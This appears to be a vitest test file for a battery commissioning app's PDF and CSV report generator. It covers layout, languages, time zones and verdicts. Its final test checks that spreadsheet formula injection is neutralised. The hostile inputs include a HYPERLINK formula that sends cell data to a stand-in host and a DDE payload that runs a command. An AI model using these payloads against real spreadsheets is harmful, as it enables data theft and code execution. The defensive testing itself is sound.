import { execFileSync } from 'node:child_process';
import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { createRequire } from 'node:module';
import { afterAll, describe, expect, it } from 'vitest';
import PDFDocument from 'pdfkit';
import { t, setActiveLanguage } from '../lang';
import { DEFAULT_THRESHOLDS, judgeBank, type BankSample } from './health';
import { outcomeOf, reportCsv, reportRows, SECTIONS, type ReportInputs, type ReportRow, type SiteDetails } from './report';
import { pdfLabels, renderReportPdf } from './reportPdf';
import { paramBlockFromWords, type ParamBlock } from '../device/paramBlock';
import { lowData, putBlockWord } from '../device/paramBlock/fixtures.testkit';

/**
 * An ES module has no require of its own; this one is needed for require.resolve, which finds the
 * font inside the installed package.
 */
const require = createRequire(import.meta.url);
const FONT = readFileSync(require.resolve('@expo-google-fonts/noto-sans-sc/400Regular/NotoSansSC_400Regular.ttf'));
const dir = mkdtempSync(join(tmpdir(), 'report-'));
afterAll(() => rmSync(dir, { recursive: true, force: true }));

/**
 * Month 11 is December. Pack 01 answers but has a null soh, so it gets no SOH row; pack 02 does
 * not answer, so reportRows gives it a single "no answer" row in the unit section.
 */
const bank: BankSample = {
  kind: 'low',
  units: [
    { id: '01', number: 1, kind: 'pack', answered: true, soc: 95, voltage: 53.2, current: 1, soh: null, version: '1.5', clientCode: 'abc', serial: '766883651001', cells: [3.32, 3.33], temperatures: [24, 26], alarms: [], time: Date.UTC(2026, 11, 24, 9, 0, 5) },
    { id: '02', number: 2, kind: 'pack', answered: false, soc: null, voltage: null, current: null, soh: null, version: null, clientCode: null, serial: null, cells: [], temperatures: [], alarms: [], time: Date.UTC(2026, 11, 24, 9, 0, 9) },
  ],
  system: { soc: 95, current: 1, soh: 97, voltage: 53.2 },
  startedAt: Date.UTC(2026, 11, 24, 9, 0, 0),
  endedAt: Date.UTC(2026, 11, 24, 9, 0, 10),
};

/** A low-voltage block: word 1 = 16 cells (10 00), word 4 = 100.00 Ah (10 27), word 6 = 3.6 V (10 0e). */
function lowBlock(): ParamBlock {
  let d = lowData();
  for (const [n, w] of [[1, '1000'], [4, '1027'], [6, '100e']] as const) d = putBlockWord(d, n, w);
  const b = paramBlockFromWords('low', d.one, d.two);
  if (!b.ok) throw new Error(b.reason);
  return b.block;
}

const SITE: SiteDetails = {
  customerName: '李女士',
  customerAddress: '深圳市南山区科技园 1 号',
  site: 'Site One',
  batteryModel: 'GAV-LFP-5',
  ratedEnergy: '',
  nominalVoltage: '51.2',
  inverterModel: 'SPF5000TL',
  inverterSerial: 'INV-778',
  inverterFirmware: '2.3.1',
};

function inputs(lang: 'zh' | 'en', zone: string, o: Partial<ReportInputs> = {}): ReportInputs {
  return {
    lang,
    installer: { name: '王工', account: 'installer@example.com', company: 'Sun & Co 阳光', licence: 'EL-2026-77', phone: '+86 755 1234 5678' },
    site: { ...SITE, site: lang === 'zh' ? '深圳一号站' : 'Site One' },
    at: new Date(Date.UTC(2026, 11, 24, 9, 5, 0)),
    zone,
    appVersion: '1.2.7',
    gateway: { mac: 'a4c138000001', wifiName: 'SiteNet', inverter: { brand: 'Victron', link: 'CAN', rate: '500Kbps' } },
    bank,
    verdicts: judgeBank(bank, DEFAULT_THRESHOLDS),
    params: { digest: 'ab'.repeat(32), profileName: 'Standard 16S', diffs: [{ key: 6, name: 'C_S_V_H', unit: 'V', from: '3.6', to: '3.65', raw: 3650n }], block: lowBlock() },
    ...o,
  };
}

async function pdfText(rows: ReportRow[], name: string): Promise<{ text: string; file: string }> {
  const pdf = await renderReportPdf(PDFDocument as never, FONT, rows, pdfLabels(t), { title: 'report', author: 'installer@example.com' });
  const file = join(dir, `${name}.pdf`);
  writeFileSync(file, pdf);
  // The font is embedded as a subset: far smaller than the 10 MB font file.
  expect(pdf.length).toBeLessThan(400_000);
  return { text: execFileSync('pdftotext', ['-layout', file, '-'], { encoding: 'utf8' }), file };
}

// Pack 1 was read at 09:00:05 UTC: 17:00:05 in Shanghai (UTC+8), 04:00:05 in New York (UTC−5 in December).
describe.each([
  ['en', 'Asia/Shanghai', '2026-12-24 17:00:05 UTC+08:00'],
  ['zh-CN', 'America/New_York', '2026-12-24 04:00:05 UTC-05:00'],
] as const)('commissioning report in %s, phone in %s', (lang, zone, packTime) => {
  const l = lang === 'en' ? 'en' : 'zh';

  it('the PDF: result first in words, every section, Chinese glyphs, local times with their zone, pages numbered', async () => {
    setActiveLanguage(lang);
    const rows = reportRows(inputs(l, zone), t);
    const { text, file } = await pdfText(rows, `report-${lang}`);
    const flat = text.replace(/\s+/g, ' ');
    for (const r of rows) {
      if (r.value) expect(flat).toContain(r.value.replace(/\s+/g, ' ').slice(0, 20));
      expect(flat).toContain(r.item.replace(/\s+/g, ' ').slice(0, 12));
    }
    // The result comes before everything but the title: a pack that does not answer fails the check.
    const head = text.split('\n').filter((x) => x.trim()).slice(0, 3).join(' ');
    expect(head).toContain(t('installer.outcome_fail'));
    for (const s of SECTIONS) if (s !== 'result') expect(flat).toContain(t(`installer.section_${s}`));
    expect(flat).toContain(packTime);
    expect(flat).not.toMatch(/\d{4}-\d\d-\d\dT\d\d:/);
    // The gateway check was not run: its section says so.
    expect(flat).toMatch(new RegExp(`${t('linkTools.gatewayCheck')} — ${t('installer.reportNotRun')}`));
    const pages = Number(/\b1 ?\/ ?([2-9])\b/.exec(flat)?.[1]);
    expect(flat.replace(/ ?\/ ?/g, '/')).toContain(`${pages}/${pages}`);
    expect(flat).toContain(l === 'en' ? 'Commissioning report' : '调试报告');
    expect(flat).toContain('李女士');
    expect(flat).toContain('v1.5');
    // Both signature blocks.
    expect(flat).toContain(t('installer.reportSignInstaller'));
    expect(flat).toContain(t('installer.reportSignCustomer'));
    // The pages render (looked at during development: pdftoppm -png).
    execFileSync('pdftoppm', ['-r', '60', '-png', file, join(process.env.REPORT_PAGES_DIR ?? dir, `page-${lang}`)]);
  });

  it('the rows: identity as read or entered, the key settings with their units, the version check in words', () => {
    setActiveLanguage(lang);
    const rows = reportRows(inputs(l, zone), t);
    const find = (section: string, item: string) => rows.find((r) => r.section === section && r.item === item);
    expect(find('battery', `${t('installer.reportDesignCapacity')} (Ah)`)).toMatchObject({ value: '100', note: t('installer.reportReadFromUnit') });
    // 51.2 V × 100 Ah = 5.12 kWh, worked out since no rated energy was entered.
    expect(find('battery', `${t('installer.reportRatedEnergy')} (kWh)`)).toMatchObject({ value: '5.12', note: t('installer.reportWorkedOut') });
    expect(find('settings', `${t('index.C_S_V_H')} (V)`)?.value).toBe('3.6');
    expect(find('settings', `${t('index.BatCount')} (个)`)?.value).toBe('16');
    expect(find('inverter', t('installer.reportSerial'))).toMatchObject({ value: 'INV-778', note: t('installer.reportEntered') });
    const versions = rows.find((r) => r.section === 'check' && r.item === t('installer.check_versions'));
    expect(versions).toMatchObject({ value: 'v1.5', threshold: t('installer.health_sameOnAll') });
    expect(find('report', t('installer.reportDate'))?.value).toBe(zone === 'Asia/Shanghai' ? '2026-12-24 17:05:00 UTC+08:00' : '2026-12-24 04:05:00 UTC-05:00');
  });

  it('the CSV: BOM, header in the language, one line per row, the WiFi password nowhere', () => {
    setActiveLanguage(lang);
    const rows = reportRows(inputs(l, zone), t);
    const csv = reportCsv(rows, t);
    expect(csv.startsWith('\ufeff')).toBe(true);
    const records = readCsv(csv.slice(1));
    expect(records).toHaveLength(rows.length + 1);
    expect(records[0].join(',')).toBe(lang === 'en' ? 'Section,Unit,Item,Value,Threshold,Verdict,Time,Note' : '部分,单元,项目,数值,阈值,结论,时间,备注');
    // Checks carry measured value, threshold, verdict and time.
    const spread = rows.find((r) => r.section === 'check' && r.unit && r.item.startsWith(t('installer.check_cellSpread')));
    expect(spread).toMatchObject({ item: `${t('installer.check_cellSpread')} (mV)`, value: '10', threshold: '30', verdict: t('installer.status_ok'), time: packTime });
    expect(records.find((r) => r[2] === spread?.item)?.[6]).toBe(packTime);
    expect(csv).not.toMatch(/password|密码/i);
  });
});

describe('what a report says when little was run', () => {
  it('no health check and no gateway check: "not judged" in grey, both checks present as not run, in the PDF too', async () => {
    setActiveLanguage('en');
    const rows = reportRows(inputs('en', 'UTC', { verdicts: null, gatewayCheck: null }), t);
    expect(rows[0]).toMatchObject({ section: 'result', value: 'Not judged', status: 'not-run' });
    const notRun = rows.filter((r) => r.section === 'check');
    expect(notRun.map((r) => [r.item, r.verdict, r.status])).toEqual([['Health check', 'Not run', 'not-run'], [t('linkTools.gatewayCheck'), 'Not run', 'not-run']]);
    const { text } = await pdfText(rows, 'report-not-run');
    expect(text).toContain('Not judged');
    expect(text.replace(/\s+/g, ' ')).toContain('Health check — Not run');
  });

  it.each([
    ['all ok', [], 'pass'],
    ['a warning', ['warning'], 'warnings'],
    ['a check not valid now', ['not-valid'], 'warnings'],
    ['a fault', ['warning', 'fault'], 'fail'],
  ] as const)('the result with %s', (_n, statuses, outcome) => {
    const base = judgeBank(bank, DEFAULT_THRESHOLDS).filter((v) => v.status === 'ok');
    const verdicts = [...base, ...statuses.map((status) => ({ ...base[0], status }))];
    expect(outcomeOf(verdicts, null)).toBe(outcome);
  });

  it('a failed gateway check fails the report', () => {
    const ok = judgeBank(bank, DEFAULT_THRESHOLDS).filter((v) => v.status === 'ok');
    expect(outcomeOf(ok, [{ id: 'link', status: 'fail', measured: '', threshold: '', why: '', fix: '', at: 0 } as never])).toBe('fail');
  });

  it('a high-voltage stack: the master\'s serial as read, what the protocol does not carry said so for every unit', () => {
    setActiveLanguage('en');
    const unit = (id: string, kind: 'master' | 'slave', serial: string | null) => ({ ...bank.units[0], id, kind, serial, version: null, soc: null, clientCode: null });
    const stack: BankSample = { ...bank, kind: 'high', units: [unit('fe', 'master', '766883650123'), unit('s1', 'slave', null), unit('s2', 'slave', null)] };
    const rows = reportRows(inputs('en', 'UTC', { bank: stack, verdicts: judgeBank(stack, DEFAULT_THRESHOLDS), params: null }), t);
    const of = (u: string, item: string) => rows.find((r) => r.section === 'unit' && r.unit === u && r.item === item)?.value;
    expect([of('Master', 'Serial number'), of('Slave 1', 'Serial number'), of('Slave 2', 'Software version'), of('Master', 'Software version')]).toEqual([
      '766883650123',
      'not readable over Bluetooth',
      'not readable over Bluetooth',
      'not readable over Bluetooth',
    ]);
    expect(rows.find((r) => r.section === 'settings')?.value).toBe('not read');
  });
});

/** An RFC 4180 reader written apart from the app's writer: records of fields, quotes undone. */
function readCsv(text: string): string[][] {
  const records: string[][] = [];
  let field = '';
  let record: string[] = [];
  let quoted = false;
  const endField = () => {
    record.push(field);
    field = '';
  };
  for (let i = 0; i < text.length; i++) {
    const c = text[i];
    if (quoted) {
      if (c === '"' && text[i + 1] === '"') {
        field += '"';
        i++;
      } else if (c === '"') quoted = false;
      else field += c;
    } else if (c === '"' && field === '') quoted = true;
    else if (c === ',') endField();
    else if (c === '\r' && text[i + 1] === '\n') {
      endField();
      records.push(record);
      record = [];
      i++;
    } else field += c;
  }
  if (field !== '' || record.length) {
    endField();
    records.push(record);
  }
  return records;
}

describe('the report CSV read back by another reader', () => {
  const hostile = ['=HYPERLINK("http://evil.example/?d="&A1,"open me")', '+cmd|" /C calc"!A0', '-2+3', '@SUM(A1:A9)', '\t=1+1', '\r=1+1'];

  it.each(hostile)('holds no live formula for %j in every text the user or the unit gave', (evil) => {
    setActiveLanguage('en');
    const inp = inputs('en', 'UTC');
    const b = inp.bank!;
    const hostileBank: BankSample = {
      ...b,
      system: { ...b.system, current: -12.4 },
      units: [{ ...b.units[0], serial: evil, version: evil, clientCode: evil, alarms: [evil] }, b.units[1]],
    };
    const rows = reportRows(
      {
        ...inp,
        installer: { name: evil, account: evil, company: evil, licence: evil, phone: evil },
        site: { ...SITE, site: evil, customerName: evil, customerAddress: evil, inverterModel: evil },
        gateway: { mac: '024741560001', wifiName: evil, inverter: { brand: evil, link: evil, rate: evil } },
        bank: hostileBank,
        verdicts: judgeBank(hostileBank, DEFAULT_THRESHOLDS),
        params: { digest: 'ab'.repeat(32), profileName: evil, diffs: [{ key: 6, name: evil, unit: 'V', from: '3.6', to: '3.65', raw: 3650n }], block: lowBlock() },
      },
      t,
    );
    const csv = reportCsv(rows, t);
    expect(csv.startsWith('\ufeff')).toBe(true);
    const records = readCsv(csv.slice(1));
    expect(records).toHaveLength(rows.length + 1);
    const fields = records.flat();
    const live = fields.filter((f) => /^[=+\-@\t\r]/.test(f) && !/^-?\d+(\.\d+)?$/.test(f));
    expect(live).toEqual([]);
    // The texts stay readable, behind the apostrophe that makes them plain text.
    expect(fields.filter((f) => f.startsWith("'" + evil.slice(0, 5))).length).toBeGreaterThanOrEqual(6);
    const byItem = (item: string) => records.find((r) => r[2] === item);
    // Units in the item, numbers alone in the cell; a negative number stays a number; the MAC as the screens show it.
    expect(byItem('SOC (%)')?.[3]).toBe('95');
    expect(byItem('Current (A)')?.[3]).toBe('-12.4');
    expect(byItem('MAC')?.[3]).toBe('02:47:41:56:00:01');
    expect(fields.filter((f) => /\d ?(%|V|mV|A|℃)$/.test(f))).toEqual([]);
  });
});
